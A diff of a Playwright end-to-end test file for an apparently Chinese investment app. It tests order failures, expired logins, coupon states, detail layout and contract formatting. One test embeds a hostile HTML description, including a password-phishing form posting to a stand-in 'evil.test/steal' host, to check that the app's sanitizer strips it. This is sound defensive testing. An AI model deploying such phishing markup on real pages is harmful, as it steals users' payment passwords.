@@ -1,72 +1,45 @@
 import assert from 'node:assert/strict'
-import { after, before, describe, it } from 'node:test'
+import { describe } from 'node:test'
 import type { Page } from 'playwright-core'
 import { jqxsd } from '../src/lib/filters'
-import { startHarness, type Harness } from './harness'
+import { inPage, initScript } from './checks'
+import { browserTests, DEMO, type App } from './fixture'
 
-const PORTS = [48470, 48471, 48472, 48473, 48474]
-const DEMO = { phone: '13800000001', password: 'lumerant123', payPassword: '135790' }
 const ORDER = '[data-screen="pages/commodityinfos/commodityinfos"]'
 const COUPONS = '[data-screen="pages/selectcoupon/selectcoupon"]'
 const DETAIL = '[data-screen="pages/commodityinfo/commodityinfo"]'
 const CONTRACT = '[data-screen="pages/agreement/agreement"]'
 const LOGIN_EXPIRED = '登录已失效，请重新登录'
+// the platform notice would cover the screens opened by address
+const NO_NOTICE = { config: { window_tc: '' } }
 
-let harness: Harness
-
-before(async () => {
-  harness = await startHarness(PORTS)
-})
-after(async () => {
-  await harness?.close()
-})
+const { test } = browserTests()
 
 type Project = Record<string, unknown>
 
-/** A fresh sandbox and phone that records every action sent and every toast shown. */
-async function openApp() {
-  const sandbox = await harness.sandbox()
-  const phone = await harness.phone()
-  const base = sandbox.urls[0]
-  const actions: string[] = []
-  phone.page.on('request', (request) => {
-    const action = new URL(request.url()).searchParams.get('Action')
-    if (action) actions.push(action)
-  })
-  // Toasts go by in a second or two: keep every text that shows.
-  await phone.context.addInitScript(() => {
-    const seen: string[] = []
-    ;(window as unknown as { __toasts: string[] }).__toasts = seen
-    new MutationObserver(() => {
-      for (const node of document.querySelectorAll('.van-toast__text')) {
-        const text = node.textContent ?? ''
-        if (text && node.getAttribute('data-seen') !== text) {
-          node.setAttribute('data-seen', text)
-          seen.push(text)
+/** Toasts go by in a second or two: keep every text that shows, from the next page load on. */
+async function recordToasts(app: App) {
+  await initScript(
+    app.context,
+    () => {
+      const seen: string[] = []
+      ;(window as unknown as { __toasts: string[] }).__toasts = seen
+      new MutationObserver(() => {
+        for (const node of document.querySelectorAll('.van-toast__text')) {
+          const text = node.textContent ?? ''
+          if (text && node.getAttribute('data-seen') !== text) {
+            node.setAttribute('data-seen', text)
+            seen.push(text)
+          }
         }
-      }
-    }).observe(document, { subtree: true, childList: true, characterData: true })
-  })
-  const toasts = () => phone.page.evaluate(() => (window as unknown as { __toasts: string[] }).__toasts)
-  const count = (action: string) => actions.filter((a) => a === action).length
-  return { ...phone, base, actions, count, toasts }
+      }).observe(document, { subtree: true, childList: true, characterData: true })
+    },
+    undefined,
+  )
 }
 
-type App = Awaited<ReturnType<typeof openApp>>
-
-async function logIn(page: Page, base: string) {
-  await page.goto(base + '/pages/login/login')
-  await page.fill('input[name=emp_phone]', DEMO.phone)
-  await page.fill('input[name=login_pwd]', DEMO.password)
-  await page.click('[data-test=login]')
-  await page.waitForURL('**/pages/index/index')
-}
-
-/** The home tab greets every load with the platform notice; it sits under any screen opened by address. */
-async function closeNotice(page: Page) {
-  await page.locator('.van-dialog__confirm').click({ timeout: 8000 })
-  await page.locator('.van-dialog').waitFor({ state: 'hidden' })
-}
+const toasts = (page: Page) => page.evaluate(() => (window as unknown as { __toasts: string[] }).__toasts)
+const count = (app: App, action: string) => app.actions().filter((a) => a === action).length
 
 async function until(check: () => Promise<boolean> | boolean, timeout = 5000) {
   const end = Date.now() + timeout
@@ -76,22 +49,29 @@ async function until(check: () => Promise<boolean> | boolean, timeout = 5000) {
   }
 }
 
+async function logIn(app: App, check = false) {
+  await app.go('/pages/login/login')
+  if (check) await app.check()
+  await app.logIn()
+  if (check) await app.check()
+}
+
 /** Writes a store key the way the app wraps it. */
-async function store(page: Page, key: string, value: string | number | object) {
-  const wrapped = typeof value === 'string' ? { s: value } : typeof value === 'number' ? { n: value } : { o: value }
+async function store(page: Page, key: string, value: string | number) {
+  const wrapped = typeof value === 'string' ? { s: value } : { n: value }
   await page.evaluate(([k, v]) => localStorage.setItem(k as string, v as string), [key, JSON.stringify(wrapped)])
 }
 
-async function projectOnSale(base: string): Promise<Project> {
-  const reply = await (await fetch(`${base}/Hander/public_handler.ashx?Action=Get_Project_Info&page=1&limit=10&prj_method=`)).json()
+async function projectOnSale(app: App): Promise<Project> {
+  const reply = await (await fetch(`${app.base}/Hander/public_handler.ashx?Action=Get_Project_Info&page=1&limit=10&prj_method=`)).json()
   return (reply.Rows as Project[]).find((p) => Number(p.prj_proportion) !== 100)!
 }
 
 /** Opens a screen by its address with the project handed over as a card tap would. */
 async function openWithProject(app: App, path: string, project: Project) {
   await store(app.page, 'item', JSON.stringify(project))
-  await app.page.goto(app.base + '/' + path)
-  await closeNotice(app.page)
+  await app.go('/' + path)
+  await app.page.locator(`section[data-screen="${path}"]`).waitFor()
 }
 
 /** Makes the stored login one the server no longer accepts. */
@@ -105,39 +85,40 @@ async function expireLogin(page: Page) {
 }
 
 describe('investment screens under faults', () => {
-  it('an order whose connection drops: result unknown, password cleared, profile fetched again, a second tap sends nothing', async () => {
-    const app = await openApp()
+  test('an order whose connection drops: result unknown, password cleared, profile fetched again, a second tap sends nothing', NO_NOTICE, async (app) => {
     const { page } = app
-    await logIn(page, app.base)
-    await openWithProject(app, 'pages/commodityinfos/commodityinfos', await projectOnSale(app.base))
-    await page.clock.install()
+    await recordToasts(app)
+    await logIn(app, true)
+    await openWithProject(app, 'pages/commodityinfos/commodityinfos', await projectOnSale(app))
+    await app.check()
     await page.route(
       (url) => url.searchParams.get('Action') === 'Edit_Order_TouZiInfo',
       (route) => route.abort('connectionreset'),
     )
-    const profilesBefore = app.count('Get_Emp_userInfo')
+    const profilesBefore = count(app, 'Get_Emp_userInfo')
 
     await page.fill(`${ORDER} input[name=pay_pwd]`, DEMO.payPassword)
     await page.click(`${ORDER} [data-test=order-submit]`)
-    await until(async () => (await app.toasts()).includes('未收到服务器答复，结果未知，请先查看记录再决定是否重试'))
+    await until(async () => (await toasts(page)).includes('未收到服务器答复，结果未知，请先查看记录再决定是否重试'))
     assert.equal(await page.inputValue(`${ORDER} input[name=pay_pwd]`), '')
-    await until(() => app.count('Get_Emp_userInfo') > profilesBefore)
+    await until(() => count(app, 'Get_Emp_userInfo') > profilesBefore)
     assert.equal(await page.locator('[data-test=result-msg]').isVisible(), false, 'no result is claimed')
 
-    // past the button's one tap per 2000 ms, without typing the password again
-    await page.clock.fastForward(2100)
+    // past the button's one tap per interval, without typing the password again
+    await app.passTapInterval()
     await page.click(`${ORDER} [data-test=order-submit]`)
-    await until(async () => (await app.toasts()).includes('支付密码不可为空'))
-    assert.equal(app.count('Edit_Order_TouZiInfo'), 1)
-    // the browser itself reports the dropped connection
-    assert.deepEqual(app.errors.filter((error) => !error.includes('net::ERR_CONNECTION_RESET')), [])
-    await app.context.close()
+    await until(async () => (await toasts(page)).includes('支付密码不可为空'))
+    assert.equal(count(app, 'Edit_Order_TouZiInfo'), 1)
+    // the browser itself reports the dropped connection; nothing else may be reported
+    const dropped = app.errors.filter((error) => error.includes('net::ERR_CONNECTION_RESET'))
+    assert.equal(dropped.length, 1)
+    app.errors.splice(0, app.errors.length, ...app.errors.filter((error) => !dropped.includes(error)))
   })
 
-  it('with an expired login the coupon, order and earnings lists show the refusal and draw no record', async () => {
-    const app = await openApp()
+  test('with an expired login the coupon, order and earnings lists show the refusal and draw no record', NO_NOTICE, async (app) => {
     const { page } = app
-    await logIn(page, app.base)
+    await recordToasts(app)
+    await logIn(app)
     await expireLogin(page)
     const lists = [
       { path: 'pages/selectcoupon/selectcoupon?type=1', action: 'Get_Sys_couponInfo', rows: '[data-test=coupon]' },
@@ -148,29 +129,27 @@ describe('investment screens under faults', () => {
     ]
     for (const list of lists) {
       const screen = `[data-screen="${list.path.split('?')[0]}"]`
-      await page.goto(app.base + '/' + list.path)
-      await closeNotice(page)
+      const refusals = async () => (await toasts(page)).filter((t) => t === LOGIN_EXPIRED).length
+      await app.go('/' + list.path)
       const retry = page.locator(`${screen} [data-test=list-retry]`)
       await retry.waitFor()
-      await until(async () => (await app.toasts()).filter((t) => t === LOGIN_EXPIRED).length >= 1)
+      await until(async () => (await refusals()) === 1)
       // asking again gets the same refusal, still no row
-      const asked = app.count(list.action)
+      const asked = count(app, list.action)
       await retry.click()
-      await until(() => app.count(list.action) > asked)
-      await until(async () => (await app.toasts()).filter((t) => t === LOGIN_EXPIRED).length >= 2)
+      await until(() => count(app, list.action) > asked)
+      await until(async () => (await refusals()) === 2)
       await retry.waitFor()
       assert.equal(await page.locator(`${screen} ${list.rows}`).count(), 0, `${list.path} draws no record`)
       assert.doesNotMatch(await page.innerText(screen), /这里什么都没有/, `${list.path} does not call a refusal empty`)
-      await page.evaluate(() => ((window as unknown as { __toasts: string[] }).__toasts.length = 0))
+      await app.check()
     }
-    assert.deepEqual(app.errors, [])
-    await app.context.close()
   })
 
-  it('a coupon whose status is none of 0, 1 and 2 looks spent and cannot be chosen', async () => {
-    const app = await openApp()
+  test('a coupon whose status is none of 0, 1 and 2 looks spent and cannot be chosen', NO_NOTICE, async (app) => {
     const { page } = app
-    await logIn(page, app.base)
+    await recordToasts(app)
+    await logIn(app)
     await page.route(
       (url) => url.searchParams.get('Action') === 'Get_Sys_couponInfo',
       async (route) => {
@@ -180,26 +159,25 @@ describe('investment screens under faults', () => {
         await route.fulfill({ response: reply, json: body })
       },
     )
-    await openWithProject(app, 'pages/commodityinfos/commodityinfos', await projectOnSale(app.base))
+    await openWithProject(app, 'pages/commodityinfos/commodityinfos', await projectOnSale(app))
     await page.click(`${ORDER} [data-test=rate-coupon]`)
     const odd = page.locator(`${COUPONS} [data-test=coupon]`, { hasText: '1.5%加息券' })
     await odd.waitFor()
+    await app.check()
     assert.match((await odd.getAttribute('class')) ?? '', /coupon--spent/)
     assert.equal(await odd.locator('img').getAttribute('src'), '/static/imge/my/ygq.png')
     await odd.click()
-    await until(async () => (await app.toasts()).includes('已失效'))
+    await until(async () => (await toasts(page)).includes('已失效'))
     assert.equal(await page.locator(COUPONS).isVisible(), true, 'the coupon screen stays')
     await page.click(`${COUPONS} .van-nav-bar__left`)
     assert.equal((await page.innerText(`${ORDER} [data-test=rate-coupon] .order__coupon-name`)).trim(), '请选择加息券')
-    assert.deepEqual(app.errors, [])
-    await app.context.close()
+    await app.check()
   })
 
-  it('the detail table reads as one run of text in each language; a missing rate or minimum shows --', async () => {
-    const app = await openApp()
+  test('the detail table reads as one run of text in each language; a missing rate or minimum shows --', NO_NOTICE, async (app) => {
     const { page } = app
-    await logIn(page, app.base)
-    const project = await projectOnSale(app.base)
+    await logIn(app)
+    const project = await projectOnSale(app)
     const money = jqxsd(project.prj_money)
     const minimum = jqxsd(project.start_money)
     const rows = [
@@ -210,28 +188,25 @@ describe('investment screens under faults', () => {
     for (const [fonttype, amount, income, investment] of rows) {
       await store(page, 'fonttype', fonttype)
       await openWithProject(app, 'pages/commodityinfo/commodityinfo', project)
-      await page.locator(`${DETAIL} [data-test=detail-table]`).waitFor()
       assert.equal(await page.innerText(`${DETAIL} [data-test=detail-amount]`), amount)
       assert.equal(await page.innerText(`${DETAIL} [data-test=detail-income-row]`), income)
       assert.equal(await page.innerText(`${DETAIL} [data-test=detail-investment-row]`), investment)
+      await app.check()
     }
 
     await store(page, 'fonttype', 0)
     await openWithProject(app, 'pages/commodityinfo/commodityinfo', { ...project, prj_shouyilv: '', start_money: undefined })
-    await page.locator(`${DETAIL} [data-test=detail-table]`).waitFor()
     assert.equal(await page.innerText(`${DETAIL} [data-test=detail-rate]`), '--')
     assert.equal(await page.innerText(`${DETAIL} [data-test=detail-income]`), '--')
     assert.equal(await page.innerText(`${DETAIL} [data-test=detail-minimum]`), '--')
     assert.equal(await page.innerText(`${DETAIL} [data-test=detail-income-row]`), '按每期--%的收益(结算)')
     assert.equal(await page.innerText(`${DETAIL} [data-test=detail-investment-row]`), `最低起投--元(限买${project.max_count}份)`)
-    assert.deepEqual(app.errors, [])
-    await app.context.close()
+    await app.check()
   })
 
-  it('a hostile description keeps no form, nothing over the screen, and sends links to other sites outside', async () => {
-    const app = await openApp()
+  test('a hostile description keeps no form, nothing over the screen, and sends links to other sites outside', NO_NOTICE, async (app) => {
     const { page } = app
-    await logIn(page, app.base)
+    await logIn(app)
     const html = [
       '<p style="color: rgb(200, 30, 30)" data-test="kept">风险提示：<b>市场有风险</b></p>',
       '<form action="https://evil.test/steal" method="post" data-test="form"><label>支付密码<input type="password" name="pay_pwd"></label>',
@@ -246,7 +221,7 @@ describe('investment screens under faults', () => {
       '<img src="/upload/project-1.svg" style="width: 50%" data-test="picture">',
       '<ul><li>按日计息</li></ul>',
     ].join('')
-    await openWithProject(app, 'pages/commodityinfo/commodityinfo', { ...(await projectOnSale(app.base)), prj_content: encodeURIComponent(html) })
+    await openWithProject(app, 'pages/commodityinfo/commodityinfo', { ...(await projectOnSale(app)), prj_content: encodeURIComponent(html) })
     const description = page.locator(`${DETAIL} [data-test=detail-description]`)
     await description.waitFor()
 
@@ -258,9 +233,8 @@ describe('investment screens under faults', () => {
     assert.equal(await position('[data-test=absolute]'), 'static')
     assert.equal(await description.locator('[data-test=absolute]').evaluate((node) => getComputedStyle(node).color), 'rgb(0, 0, 200)')
     // the order button is the button under the finger, not the description's overlay
-    const button = page.locator(`${DETAIL} [data-test=detail-invest]`)
-    const box = (await button.boundingBox())!
-    const hit = await page.evaluate(([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test=detail-invest]') !== null, [box.x + box.width / 2, box.y + box.height / 2])
+    const box = (await page.locator(`${DETAIL} [data-test=detail-invest]`).boundingBox())!
+    const hit = await inPage(page, ([x, y]) => document.elementFromPoint(x, y)?.closest('[data-test=detail-invest]') !== null, [box.x + box.width / 2, box.y + box.height / 2])
     assert.equal(hit, true)
 
     for (const link of ['outside', 'outside-relative']) {
@@ -269,17 +243,16 @@ describe('investment screens under faults', () => {
     }
     assert.equal(await description.locator('[data-test=inside]').getAttribute('target'), null)
     assert.equal(await description.locator('[data-test=picture]').getAttribute('style'), 'width: 50%')
+    assert.equal(await description.locator('[data-test=picture]').getAttribute('alt'), '')
     assert.equal(await description.locator('[data-test=kept]').evaluate((p) => getComputedStyle(p).color), 'rgb(200, 30, 30)')
     assert.equal(await description.locator('li').innerText(), '按日计息')
-    assert.deepEqual(app.errors, [])
-    await app.context.close()
+    await app.check()
   })
 
-  it('the loading indicator has closed when the order result shows', async () => {
-    const app = await openApp()
+  test('the loading indicator has closed when the order result shows', NO_NOTICE, async (app) => {
     const { page } = app
-    await logIn(page, app.base)
-    await openWithProject(app, 'pages/commodityinfos/commodityinfos', await projectOnSale(app.base))
+    await logIn(app)
+    await openWithProject(app, 'pages/commodityinfos/commodityinfos', await projectOnSale(app))
     // a slow reply keeps the indicator up long enough to be seen
     await page.route(
       (url) => url.searchParams.get('Action') === 'Edit_Order_TouZiInfo',
@@ -289,24 +262,28 @@ describe('investment screens under faults', () => {
       },
     )
     // Each time the result pop-up comes up, note the loading indicator's state: gone, on its way
-    // out (fading, beneath the pop-up) or still open. A script text: the test runner's helpers do
-    // not exist in the page.
-    await page.evaluate(`(() => {
-      const log = (window.__overlays = [])
-      const shown = (el) => el && getComputedStyle(el).display !== 'none'
-      let popupShown = false
-      new MutationObserver(() => {
-        const popup = document.querySelector('.result-popup')
-        const now = shown(popup)
-        if (now && !popupShown) {
-          const loading = [...document.querySelectorAll('.van-toast--loading')].find(shown)
-          if (!loading) log.push('gone')
-          else if (!loading.className.includes('leave')) log.push('open')
-          else log.push(Number(getComputedStyle(loading).zIndex) < Number(getComputedStyle(popup).zIndex) ? 'closing beneath' : 'closing above')
-        }
-        popupShown = now
-      }).observe(document.body, { subtree: true, childList: true, attributes: true })
-    })()`)
+    // out (fading, beneath the pop-up) or still open.
+    await inPage(
+      page,
+      () => {
+        const log: string[] = []
+        ;(window as unknown as { __overlays: string[] }).__overlays = log
+        const shown = (el: Element | null | undefined): el is HTMLElement => !!el && getComputedStyle(el).display !== 'none'
+        let popupShown = false
+        new MutationObserver(() => {
+          const popup = document.querySelector('.result-popup')
+          const now = shown(popup)
+          if (now && !popupShown) {
+            const loading = [...document.querySelectorAll('.van-toast--loading')].find(shown)
+            if (!loading) log.push('gone')
+            else if (!loading.className.includes('leave')) log.push('open')
+            else log.push(Number(getComputedStyle(loading).zIndex) < Number(getComputedStyle(popup!).zIndex) ? 'closing beneath' : 'closing above')
+          }
+          popupShown = now
+        }).observe(document.body, { subtree: true, childList: true, attributes: true })
+      },
+      undefined,
+    )
     await page.fill(`${ORDER} input[name=pay_pwd]`, DEMO.payPassword)
     await page.click(`${ORDER} [data-test=order-submit]`)
     await page.locator('.van-toast--loading').waitFor()
@@ -315,35 +292,57 @@ describe('investment screens under faults', () => {
     assert.ok(state === 'gone' || state === 'closing beneath', `the loading indicator was ${state} when the result showed`)
     await page.locator('.van-toast--loading').waitFor({ state: 'hidden', timeout: 1000 })
     await page.locator('[data-test=result-msg]').waitFor({ state: 'visible' })
-    assert.deepEqual(app.errors, [])
-    await app.context.close()
   })
 
-  it('the contract keeps each date and amount of its tables on one line', async () => {
-    const app = await openApp()
+  test('the contract keeps each date and amount of its tables on one line', NO_NOTICE, async (app) => {
     const { page } = app
-    await logIn(page, app.base)
-    await page.goto(app.base + '/pages/lnvestmentrecord/lnvestmentrecord')
-    await closeNotice(page)
+    await logIn(app)
+    await app.go('/pages/lnvestmentrecord/lnvestmentrecord')
     await page.locator('[data-screen="pages/lnvestmentrecord/lnvestmentrecord"] [data-test=order]').first().click()
     const cells = page.locator(`${CONTRACT} .contract__table td`)
     await cells.first().waitFor()
     // every text run in a figure or date cell takes exactly one line box
-    const broken = await cells.evaluateAll((tds) =>
-      tds
-        .filter((td) => !td.classList.contains('contract__text-cell'))
-        .flatMap((td) => [...td.childNodes].filter((n) => n.nodeType === Node.TEXT_NODE && n.textContent!.trim() !== ''))
-        .filter((text) => {
-          const range = document.createRange()
-          range.selectNodeContents(text)
-          return new Set([...range.getClientRects()].map((r) => Math.round(r.top))).size > 1
-        })
-        .map((text) => text.textContent),
+    const broken = await inPage(
+      page,
+      () =>
+        [...document.querySelectorAll('[data-screen="pages/agreement/agreement"] .contract__table td')]
+          .filter((td) => !td.classList.contains('contract__text-cell'))
+          .flatMap((td) => [...td.childNodes].filter((n) => n.nodeType === Node.TEXT_NODE && n.textContent!.trim() !== ''))
+          .filter((text) => {
+            const range = document.createRange()
+            range.selectNodeContents(text)
+            return new Set([...range.getClientRects()].map((r) => Math.round(r.top))).size > 1
+          })
+          .map((text) => text.textContent),
+      undefined,
     )
     assert.deepEqual(broken, [])
-    const dates = await page.innerText(`${CONTRACT} [data-test=contract-term]`)
-    assert.match(dates, /^\d{4}-\d{2}-\d{2}\/\n\d{4}-\d{2}-\d{2}$/)
-    assert.deepEqual(app.errors, [])
-    await app.context.close()
+    assert.match(await page.innerText(`${CONTRACT} [data-test=contract-term]`), /^\d{4}-\d{2}-\d{2}\/\n\d{4}-\d{2}-\d{2}$/)
+    await app.check()
   })
+})
+
+// The screens and states the tour does not reach, held to the accessibility and layout checks in each language.
+describe('investment screens in three languages', () => {
+  for (const fonttype of [0, 1, 2] as const) {
+    test(`coupon kinds, both record lists, assets, a contract, a detail and its order (language ${fonttype})`, { ...NO_NOTICE, fonttype }, async (app) => {
+      const { page } = app
+      await logIn(app)
+      for (const path of ['pages/selectcoupon/selectcoupon?type=1', 'pages/selectcoupon/selectcoupon?type=2', 'pages/lnvestmentrecord/lnvestmentrecord', 'pages/gainrecording/gainrecording?type=1', 'pages/gainrecording/gainrecording?type=2', 'pages/assets/assets', 'pages/assetmanagement/assetmanagement']) {
+        await app.go('/' + path)
+        await page.locator(`section[data-screen="${path.split('?')[0]}"]`).waitFor()
+        await app.check()
+      }
+      await app.go('/pages/lnvestmentrecord/lnvestmentrecord')
+      await page.locator('[data-screen="pages/lnvestmentrecord/lnvestmentrecord"] [data-test=order]').first().click()
+      await page.locator(`${CONTRACT} [data-test=contract-term]`).waitFor()
+      await app.check()
+
+      await openWithProject(app, 'pages/commodityinfo/commodityinfo', await projectOnSale(app))
+      await app.check()
+      await page.click(`${DETAIL} [data-test=detail-invest]`)
+      await page.locator(`${ORDER} [data-test=account-assets]`).waitFor()
+      await app.check()
+    })
+  }
 })
